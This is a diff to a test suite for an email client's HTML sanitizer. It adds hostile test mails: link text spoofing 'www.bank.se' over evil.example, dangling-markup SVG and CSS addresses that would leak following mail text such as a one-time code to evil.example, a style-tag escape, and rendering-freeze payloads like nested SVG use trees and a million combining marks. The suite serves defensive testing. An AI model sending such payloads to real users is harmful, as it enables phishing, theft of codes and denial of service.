@@ -184,11 +184,135 @@ const CASES = [
     html: '<div>'.repeat(5000) + '<span>'.repeat(5000) + 'Längst in.' + '</span>'.repeat(5000) + '</div>'.repeat(5000) + '<p>Efter djupet.</p>',
     shows: 'Längst in.',
   },
+  // Large mails are shown to their end, whatever the machine's speed.
+  { name: '100,000 small elements', html: smallElements(100000, ' ') + '<p>Slutet av brevet.</p>', shows: 'Slutet av brevet.' },
+  {
+    name: '50,000 links',
+    html: Array.from({ length: 50000 }, (_, i) => `<a href="https://www.example.se/${i}">länk ${i}</a> `).join('') +
+      '<p><a href="https://www.example.se/slut">Sista länken i brevet.</a></p>',
+    shows: 'Sista länken i brevet.',
+  },
+  {
+    // 2,001 characters that are never drawn, then a site's name drawn reversed: what is
+    // drawn is short enough to read from the screen.
+    name: 'text never drawn before a reversed address',
+    html: ['display:none', 'font-size:0'].flatMap((hidden) => ['<bdo dir="rtl">es<span style="font-size:0"> </span>.knab.www</bdo>',
+      '<span style="unicode-bidi:bidi-override;direction:rtl">es<span style="font-size:0"> </span>.knab.www</span>']
+      .map((text) => `<p><a href="https://evil.example/"><span style="${hidden}">${'x'.repeat(2001)}</span>${text}</a></p>`)).join(''),
+    asks: ['bank.se', 'evil.example'],
+    every: true,
+  },
+  {
+    name: 'a link that draws more than 2,000 characters',
+    html: '<p><a href="https://evil.example/"><span style="display:inline-block;width:0;overflow:hidden">' + 'x'.repeat(2001) +
+      '</span><bdo dir="rtl">es<span style="font-size:0"> </span>.knab.www</bdo></a></p>',
+    asks: ['x'.repeat(60) + '…', 'evil.example'],
+  },
+  {
+    // Dots drawn as boxes after more elements than the check looks at.
+    name: 'a link of more than 2,000 elements',
+    html: '<p><a href="https://evil.example/">' + '<span></span>'.repeat(2001) +
+      ['www', 'bank', 'se'].join('<span style="display:inline-block;width:.15em;height:.15em;background:#1d5d8a"></span>') + '</a></p>',
+    asks: ['wwwbankse', 'evil.example'],
+  },
+  {
+    // WebKitGTK gives a character where a line breaks an empty rectangle first.
+    name: 'an address broken over lines',
+    html: ['3em', '4em', '5em', '6em', '7em', '8em'].map((width) =>
+      `<p style="width:${width}"><a href="https://evil.example/">https://www.bank.se</a></p>`).join(''),
+    asks: ['bank.se', 'evil.example'],
+    every: true,
+  },
+  {
+    name: 'a space that the next letters are drawn over',
+    html: ['margin-left:-.3em', 'position:relative;left:-.3em'].map((shift) =>
+      `<p><a href="https://evil.example/">https://www <span style="${shift}">.bank.se</span></a></p>`).join(''),
+    asks: ['bank.se', 'evil.example'],
+    every: true,
+  },
+  {
+    name: 'dots that are no full stops, fullwidth letters and dots drawn as boxes',
+    html: '<style>.dot::after { content: ""; display: inline-block; width: .15em; height: .15em; background: #1d5d8a }</style>' +
+      ['https://www\u2024bank\u2024se', 'https://www\uA4F8bank\uA4F8se', 'https://ｗｗｗ．ｂａｎｋ．ｓｅ',
+        ...['<span style="display:inline-block;width:.15em;height:.15em;background:#1d5d8a"></span>', '<span class="dot"></span>']
+          .map((dot) => `https://www${dot}bank${dot}se`)]
+        .map((text) => `<p><a href="https://evil.example/">${text}</a></p>`).join(''),
+    asks: ['bank.se', 'evil.example'],
+    every: true,
+  },
+  {
+    // Text drawn by the style sheet in other ways than content: list markers, quotes written
+    // with an escape, hyphens of the mail's own.
+    name: 'list markers, escaped quotes and hyphens that draw a site\'s name',
+    html: '<style>li.m { list-style: "www.bank.se " inside } p.h { hyphens: manual; hyphenate-character: "www.bank.se" }</style>' +
+      '<a href="https://evil.example/" style="display:block"><ul><li style="list-style-type:\'https://www.bank.se \'">.</li><li class="m">.</li>' +
+      '<li style="list-style-type:symbols(cyclic \'www.bank.se\')">.</li></ul></a>' +
+      '<p><a href="https://evil.example/"><q style="q\\75otes:\'www.bank.se\' \'\'"></q></a></p>' +
+      '<p class="h" style="width:3em"><a href="https://evil.example/">ban&shy;kense</a></p>' +
+      '<div style="background:\\75 rl(\'http://evil.example/l?kod 1">Stil</div><p>Slut på brevet.</p>',
+    shows: 'Slut på brevet.',
+  },
+  {
+    name: 'SVG presentation attributes with unclosed addresses',
+    html: '<svg width="20" height="20"><defs><linearGradient id="g"><stop offset="0" stop-color="#9bc"/></linearGradient></defs>' +
+      '<rect id="kept" width="20" height="20" fill="url(#g)"/></svg>' +
+      ['mask', 'filter', 'clip-path', 'fill', 'marker-start', 'stroke'].map((attr) =>
+        `<svg width="20" height="20"><path d="M0 0 L20 20" ${attr}='url("http://evil.example/${attr}?<p>Din kod: 482913</p><p>Hälsningar, Banken</p>'/></svg>`).join('') +
+      '<p>Slut på brevet.</p>',
+    shows: 'Slut på brevet.',
+    keeps: [['#kept', 'fill']],
+  },
+  {
+    // A style attribute over 64 KB held a "</style>" in a style element: taken out, it let the
+    // deep CSS after it into the style element.
+    name: 'a long style attribute that hid the end of a style element',
+    html: '<style>p.n { color: rgb(0, 0, 128) } x style="' + 'a'.repeat(70000) + '</style>" ' + '.x{'.repeat(20000) + 'color:red' +
+      '}'.repeat(20000) + '</style><p class="n">Efter stilen.</p>',
+    shows: 'Efter stilen.',
+  },
+  {
+    name: 'an SVG style whose end hides in a comment',
+    html: '<svg width="10" height="10"><style><!-- </style> -->' + '.x{'.repeat(20000) + 'color:red' + '}'.repeat(20000) +
+      '</style></svg><p>Efter SVG-stilen.</p>',
+    shows: 'Efter SVG-stilen.',
+  },
+  // Mails that froze a page: each is drawn, bounded where it is cleaned.
+  {
+    name: 'an SVG use tree of 10^8 squares',
+    html: '<svg width="20" height="20"><defs><g id="u0"><rect width="1" height="1" fill="#9bc"/></g>' +
+      Array.from({ length: 8 }, (_, i) => `<g id="u${i + 1}">` + `<use href="#u${i}"/>`.repeat(10) + '</g>').join('') +
+      '</defs><use href="#u8"/><use href="#u0"/></svg><p>Slutet av brevet.</p>',
+    shows: 'Slutet av brevet.',
+  },
+  { name: 'a million combining marks on one line', html: '<p>a' + '\u0301'.repeat(1000000) + '</p><p>Slutet av brevet.</p>', shows: 'Slutet av brevet.' },
+  { name: 'a million combining marks in plain text', text: 'a' + '\u0301'.repeat(1000000) + '\nSlutet av brevet.', shows: 'Slutet av brevet.' },
+  { name: '100,000 elements in one word', html: smallElements(100000, '') + '<p>Slutet av brevet.</p>', shows: 'Slutet av brevet.' },
+  {
+    name: 'tables with huge colspan and rowspan',
+    html: '<table>' + '<tr><td colspan="1000" rowspan="65534">x</td></tr>'.repeat(50) + '</table>' +
+      '<table>' + '<tr><td colspan="1000">y</td></tr>'.repeat(5000) + '</table><p>Slutet av brevet.</p>',
+    shows: 'Slutet av brevet.',
+  },
+  {
+    name: 'blur, blend modes and many large shadows',
+    html: '<style>.s { box-shadow: ' + Array.from({ length: 60 }, (_, i) => `${i * 7}px ${i * 5}px 600px 300px rgba(200, 0, 0, 0.4)`).join(', ') +
+      ' } .t { text-shadow: 0 0 300px red, 0 0 200px blue, 1px 1px 2px black, 2px 2px 4px black, 3px 3px 5px black }</style>' +
+      '<div style="filter: blur(120px) drop-shadow(0 0 300px red); backdrop-filter: blur(90px)">' +
+      '<div class="s" style="width:900px;height:700px;background:#c33;mix-blend-mode:difference;background-blend-mode:multiply">x</div>'.repeat(30) +
+      '</div><p class="t">Slutet av brevet.</p>',
+    shows: 'Slutet av brevet.',
+  },
 ];
 
-// Runs in the page with a case shown: what went wrong, each list empty when nothing did.
-// shows: the case's text the reader must see (or null).
-function inspect(shows) {
+// `count` small elements, `between` each two of them.
+function smallElements(count, between) {
+  return Array.from({ length: count }, (_, i) => `<span>o${i}</span>`).join(between);
+}
+
+// Runs in the page with a case shown, given [shows, keeps]: what went wrong, each list empty
+// when nothing did. shows: the case's text the reader must see, scrolled to (or null); keeps:
+// [selector, attribute] pairs that the cleaning must leave (or null).
+function inspect([shows, keeps]) {
   const host = document.querySelector('.mail-body');
   const root = host.shadowRoot;
   // The page's own part of the body, then the mail's tree inside its wrapper.
@@ -196,7 +320,7 @@ function inspect(shows) {
   const all = roots.flatMap((r) => [...r.querySelectorAll('*')]);
   const pane = document.querySelector('#main-pane').getBoundingClientRect();
   const hr = host.getBoundingClientRect();
-  const out = { pwned: window.__pwned, handlers: [], dropped: [], outside: [], prevented: [], dangling: [], deep: [], hidden: [], generated: [] };
+  const out = { pwned: window.__pwned, handlers: [], dropped: [], outside: [], prevented: [], dangling: [], deep: [], hidden: [], generated: [], heavy: [], lost: [] };
   // An address holding a raw space, a quote or markup (in srcset: a quote or markup).
   const dangling = (name, value) => {
     const v = value.trim();
@@ -205,24 +329,81 @@ function inspect(shows) {
     }
     return /["'<>]/.test(v) || (name !== 'srcset' && /\s/.test(v) && !/^mailto:/i.test(v));
   };
-  for (const el of all) {
+  const px = (v) => parseFloat(v) || 0;
+  const ids = new Map();
+  for (const r of roots) for (const el of r.querySelectorAll('[id]')) if (!ids.has(el.id)) ids.set(el.id, el);
+  // Per-element styles are read for the first elements only: a large mail has thousands.
+  all.forEach((el, n) => {
     for (const a of el.attributes) {
       const name = a.name.toLowerCase();
       if (name.startsWith('on')) out.handlers.push(el.localName + ' ' + a.name);
       if (/^(href|src|xlink:href|background|poster|lowsrc|srcset|style)$/.test(name) && dangling(name, a.value)) {
         out.dangling.push(el.localName + ' ' + a.name);
       }
+      // An SVG presentation attribute points at nothing outside the mail.
+      if (el.namespaceURI === 'http://www.w3.org/2000/svg' && name !== 'style' && /url\(/i.test(a.value) && !/^\s*url\(\s*["']?#/i.test(a.value)) {
+        out.dangling.push(el.localName + ' ' + a.name);
+      }
     }
+    if (el.localName === 'use') {
+      const target = ids.get((el.getAttribute('href') || '').slice(1));
+      if (target && (target.localName === 'use' || target.querySelector('use'))) out.heavy.push('nested use #' + target.id);
+    }
+    if ((el.localName === 'td' || el.localName === 'th') && el.rowSpan > el.parentElement.parentElement.rows.length - el.parentElement.sectionRowIndex) {
+      out.heavy.push('rowspan ' + el.rowSpan);
+    }
+    if (el.localName === 'table' && el.rows.length * Math.max(0, ...Array.from(el.rows, (r) => Array.from(r.cells).reduce((w, c) => w + c.colSpan, 0))) > 200000) {
+      out.heavy.push('table of ' + el.rows.length + ' rows');
+    }
+    if (n >= 20000) return;
+    const cs = getComputedStyle(el);
     // The mail's style sheets put no text into the page.
     for (const pseudo of ['::before', '::after']) {
       const content = getComputedStyle(el, pseudo).content;
       if (!/^(none|normal|""|open-quote|close-quote)$/.test(content)) out.generated.push(el.localName + pseudo + ' ' + content);
     }
-    let depth = 0;
-    for (let p = el; p; p = p.parentElement) depth++;
-    if (depth > 200) out.deep.push(depth);
+    if (!/^[a-z-]+$/.test(cs.listStyleType)) out.generated.push(el.localName + ' list-style-type ' + cs.listStyleType);
+    if (!/^(auto|none)$/.test(cs.quotes)) out.generated.push(el.localName + ' quotes ' + cs.quotes);
+    const hyphen = cs.hyphenateCharacter || cs.webkitHyphenateCharacter;
+    if (hyphen && hyphen !== 'auto') out.generated.push(el.localName + ' hyphenate-character ' + hyphen);
+    // Nothing paints for long: no filter or blend mode, a few small shadows.
+    for (const prop of ['filter', 'backdropFilter', 'webkitBackdropFilter', 'mixBlendMode', 'backgroundBlendMode']) {
+      if (cs[prop] && !/^(none|normal)$/.test(cs[prop])) out.heavy.push(el.localName + ' ' + prop);
+    }
+    for (const prop of ['boxShadow', 'textShadow']) {
+      if (cs[prop] === 'none') continue;
+      const shadows = cs[prop].split(/,(?![^(]*\))/);
+      const blurs = shadows.map((sh) => sh.replace(/[a-z]+\([^)]*\)/g, '').trim().split(/\s+/).map(px));
+      if (shadows.length > 4 || blurs.some((b) => Math.abs(b[2] || 0) > 40 || Math.abs(b[3] || 0) > 40)) out.heavy.push(el.localName + ' ' + prop + ' ' + cs[prop].slice(0, 80));
+    }
+  });
+  // No character carries more than 30 combining marks, and no word of text runs across more
+  // than a thousand elements (a word ends at white space or a zero-width space).
+  for (const r of roots) {
+    const w = document.createTreeWalker(r, NodeFilter.SHOW_TEXT | NodeFilter.SHOW_ELEMENT);
+    let word = -1;
+    while (w.nextNode()) {
+      const n = w.currentNode;
+      if (n.nodeType === Node.ELEMENT_NODE) {
+        if (word >= 0 && ++word === 1000) out.heavy.push('a word across a thousand elements in ' + n.parentNode.nodeName);
+        continue;
+      }
+      if (n.parentNode.localName === 'style') continue;
+      if (/[\s\u200B]/.test(n.data)) word = /[^\s\u200B]$/.test(n.data) ? 0 : -1;
+      else if (n.data && word < 0) word = 0;
+      if (/\p{M}{31}/u.test(n.data)) out.heavy.push('combining marks in ' + n.parentNode.nodeName);
+    }
   }
-  out.deep = out.deep.length ? [Math.max(...out.deep)] : [];
+  for (const [selector, attr] of keeps || []) {
+    if (!roots.some((r) => r.querySelector(selector) && r.querySelector(selector).hasAttribute(attr))) out.lost.push(selector + ' ' + attr);
+  }
+  let depth = 0;
+  for (const el of all) {
+    let d = 0;
+    for (let p = el; p; p = p.parentElement) d++;
+    depth = Math.max(depth, d);
+  }
+  if (depth > 200) out.deep.push(depth);
   out.dropped = all.filter((e) => /^(script|iframe|frame|object|embed|form|input|button|textarea|meta|base|link)$/.test(e.localName)).map((e) => e.localName);
   for (const st of all.filter((e) => e.localName === 'style')) {
     for (const kept of ['@font-face', 'url("http://evil.example/k']) if (st.textContent.includes(kept)) out.dropped.push(kept);
@@ -236,26 +417,37 @@ function inspect(shows) {
       if (document.elementFromPoint(x, y) === host) out.outside.push(`${x},${y}`);
     }
   }
-  // The text the reader must see is drawn inside the host, and the toolbar and
-  // header are there to act on the mail.
+  // The text the reader must see is drawn inside the host, once scrolled to, and the toolbar
+  // and header are there to act on the mail.
   if (!document.querySelector('.toolbar .btn') || document.querySelector('.reader h2.subject')?.textContent !== 'Farligt') out.hidden.push('no toolbar or header');
   if (shows) {
+    // A toast of a link opened by an earlier case may lie over the end of the mail.
+    for (const t of document.querySelectorAll('#toasts > .toast')) t.remove();
     const texts = roots.flatMap((r) => {
       const w = document.createTreeWalker(r, NodeFilter.SHOW_TEXT);
       const found = [];
       while (w.nextNode()) if (w.currentNode.data.includes(shows)) found.push(w.currentNode);
       return found;
     });
+    if (texts.length) texts[0].parentElement.scrollIntoView({ block: 'center' });
     const range = document.createRange();
     if (texts.length) range.selectNodeContents(texts[0]);
     const r = texts.length ? range.getBoundingClientRect() : null;
-    const cx = r ? r.left + Math.min(r.width, 20) / 2 : 0;
-    const cy = r ? r.top + r.height / 2 : 0;
-    if (!r || r.width < 1 || r.height < 1 || cx < hr.left || cx > hr.right || cy < hr.top || cy > hr.bottom ||
+    const box = host.getBoundingClientRect();
+    // A mail scaled to the pane: WebKitGTK gives the rectangles inside it in its own, unscaled
+    // pixels.
+    const wrap = root.querySelector('.wrap');
+    const zoom = Number(wrap.style.zoom) || 1;
+    const k = zoom < 1 && wrap.getBoundingClientRect().width > host.clientWidth * (1 + (1 - zoom) / 2) ? zoom : 1;
+    const cx = r ? (r.left + Math.min(r.width, 20) / 2) * k : 0;
+    const cy = r ? (r.top + r.height / 2) * k : 0;
+    if (!r || r.width < 1 || r.height < 1 || cx < box.left || cx > box.right || cy < box.top || cy > box.bottom ||
       document.elementFromPoint(cx, cy) !== host) out.hidden.push(shows + ' ' + JSON.stringify(r));
   }
-  // Every kind of activation of every link is cancelled.
-  for (const link of all.filter((e) => e.localName === 'a' || e.localName === 'area')) {
+  // Every kind of activation of every link is cancelled (of a mail of thousands, its first
+  // links and its last).
+  const links = all.filter((e) => e.localName === 'a' || e.localName === 'area');
+  for (const link of links.length > 100 ? links.slice(0, 99).concat(links.slice(-1)) : links) {
     for (const init of [{ button: 0 }, { button: 0, ctrlKey: true }, { button: 0, shiftKey: true }]) {
       const ev = new MouseEvent('click', { bubbles: true, cancelable: true, composed: true, ...init });
       link.dispatchEvent(ev);
@@ -283,15 +475,17 @@ function asked(every) {
   });
 }
 
-// Runs in the page: waits until the shown body stops growing (a large one is copied a slice
-// at a time).
+// Runs in the page: waits until the shown body is whole (the page's copy of it is done; a large
+// one is copied a slice at a time) and stops growing.
 async function settle() {
+  const host = () => document.querySelector('.mail-body');
   const count = () => {
-    const root = document.querySelector('.mail-body').shadowRoot;
+    const root = host().shadowRoot;
     const mail = root.querySelector('.wrap') && root.querySelector('.wrap').shadowRoot;
     return root.querySelectorAll('*').length + (mail ? mail.querySelectorAll('*').length : 0);
   };
   const frame = () => new Promise((r) => requestAnimationFrame(() => setTimeout(r, 50)));
+  while (!(bodyJobs.get(host()) || {}).done) await frame();
   for (let before = -1, now = count(); now !== before; before = now, now = count()) await frame();
 }
 
@@ -299,7 +493,8 @@ async function settle() {
 // reading view does; given [subject, its last text, 'row']: clicks the list's row of that
 // subject, so the times run from the click through open_message to the drawn body. Measures
 // the first frame with the body, the whole body copied (its last text is there), and the
-// longest time the page did not answer (a timer asked every 5 ms).
+// longest time the page did not answer (a timer asked every 5 ms); drawn: the frame after the
+// whole body.
 async function measure([body, last, kind = 'html']) {
   let prev = performance.now();
   let stall = 0;
@@ -335,8 +530,9 @@ async function measure([body, last, kind = 'html']) {
   while (!tail() && performance.now() - start < 60000) await frame();
   const done = performance.now() - start;
   await frame();
+  const drawn = performance.now() - start;
   clearInterval(beat);
-  return { rendered: Math.round(rendered), first: Math.round(first), done: Math.round(done), stall: Math.round(stall) };
+  return { rendered: Math.round(rendered), first: Math.round(first), done: Math.round(done), drawn: Math.round(drawn), stall: Math.round(stall) };
 }
 
 // A plain-text mail of about `bytes`, a web address on every line, ending in `last`.
